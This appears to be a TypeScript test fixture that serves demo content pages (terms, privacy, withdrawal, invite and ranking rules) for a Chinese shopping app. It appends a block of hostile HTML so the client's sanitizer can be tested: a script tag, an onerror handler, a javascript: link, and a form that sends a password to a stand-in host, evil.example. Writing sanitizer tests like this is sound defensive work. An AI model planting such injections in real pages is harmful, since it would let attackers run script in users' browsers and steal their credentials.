/** Content pages of the demo service, by type; for tests each carries a little hostile HTML for the client to clean. */

interface DemoPage {
  id: number
  title: string
  content: string
}

// What an editor's paste or a compromised account could put into a page: none of it may run.
const HOSTILE_HTML = [
  `<script>window.__pageInjected = 'script'</script>`,
  `<img src="missing-picture.png" alt="" onerror="window.__pageInjected = 'onerror'">`,
  `<a href="javascript:window.__pageInjected = 'link'">点此领取</a>`,
  `<iframe src="about:blank"></iframe>`,
  `<img src="data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciLz4=" alt="">`,
  `<style>.cms-page-body { display: none }</style>`,
  `<form action="https://evil.example/collect"><input name="password"></form>`,
].join('')

const SERVICE_TABLE =
  '<table><thead><tr><th>服务</th><th>时间</th></tr></thead><tbody>' +
  '<tr><td>客服热线</td><td>09:00-21:00</td></tr><tr><td>在线客服</td><td>全天</td></tr></tbody></table>'

const PAGES: Record<string, Omit<DemoPage, 'id'>> = {
  tos: {
    title: '注册协议',
    content:
      '<h3>澜禾优选用户注册协议</h3><p>欢迎您注册成为澜禾优选用户。请您在注册前仔细阅读本协议，<strong>您点击同意即视为接受本协议全部条款</strong>。</p>' +
      '<ol><li>用户应提供真实、准确的注册信息。</li><li>用户应妥善保管账号与密码。</li><li>平台有权对违规账号采取限制措施。</li></ol>' +
      '<p>详细规则见<a href="https://example.com/rules" target="_blank">平台规则</a>。</p>',
  },
  intimity: {
    title: '隐私协议',
    content:
      '<h3>澜禾优选隐私政策</h3><p>我们重视您的个人信息保护，仅在提供服务所必需的范围内收集和使用您的信息。</p>' +
      '<ul><li>手机号：用于注册、登录与找回密码。</li><li>位置信息：用于推荐附近商家。</li></ul>',
  },
  hotel: { title: '酒店预订须知', content: '<p>入住时间 14:00 以后，离店时间 12:00 以前。</p><p>如需取消，请提前一天联系客服。</p>' },
  intr: {
    title: '公司简介',
    content: '<p><img src="/uploads/company-intr.png" alt="公司"></p><p>澜禾优选是一家连接品质商家与会员的综合购物与会员服务平台。</p>',
  },
  gift_intro: {
    title: 'VIP专区说明',
    content: '<p>1. 购买任一VIP礼包即可成为VIP会员。</p><p>2. 礼包商品<strong>不支持</strong>七天无理由退换。</p><p>3. 详情请咨询客服。</p>',
  },
  user_luxury_car_rank: {
    title: '豪车排行规则',
    content:
      '<p>按<strong>数权</strong>从高到低排名，每月最后一天 24:00 结算。</p>' +
      '<ol><li>第 1 名可获得豪车一辆。</li><li>第 2 至 3 名可获得购车基金。</li><li>奖金池按排名比例发放。</li></ol>' +
      '<p>最终解释权归平台所有。</p>',
  },
  tixian: {
    title: '提现说明',
    content: '<ol><li>每笔提现收取<strong>0.6%</strong>手续费。</li><li>提现申请将在1-3个工作日内处理。</li><li>请确保银行卡信息真实有效。</li></ol>',
  },
  point_rule: {
    title: '数权规则',
    content: '<p>1. 数权单价每日更新。</p><p>2. 消费值按<strong>当日单价</strong>兑换数权。</p><p>3. 数权可提现至余额或澄溪数权。</p>',
  },
  invite_rules: {
    title: '邀请规则',
    content: '<ol><li>分享您的邀请二维码给好友。</li><li>好友通过二维码<strong>注册并下单签收</strong>后，您可获得邀请奖励。</li><li>奖励将在签收后 7 天内发放至余额。</li></ol>',
  },
  connect_us: { title: '联系我们', content: `<p>客服电话：<a href="tel:4008008888">400-800-8888</a></p>${SERVICE_TABLE}` },
}

export function demoPage(type: string, withHostileHtml: boolean): DemoPage | undefined {
  const page = PAGES[type]
  if (!page) return undefined
  return { id: Object.keys(PAGES).indexOf(type) + 1, title: page.title, content: withHostileHtml ? page.content + HOSTILE_HTML : page.content }
}

export function downloadPage(): string {
  return `<!doctype html><html lang="zh-CN"><head><meta charset="utf-8"><meta name="viewport" content="width=device-width, initial-scale=1">
<title>下载澜禾优选</title></head>
<body style="margin:0;font-family:sans-serif;text-align:center;background:#fff5f5">
<h1 style="margin-top:30vh;color:#e4393c">澜禾优选</h1><p>注册成功，请下载 App 登录使用。</p></body></html>`
}
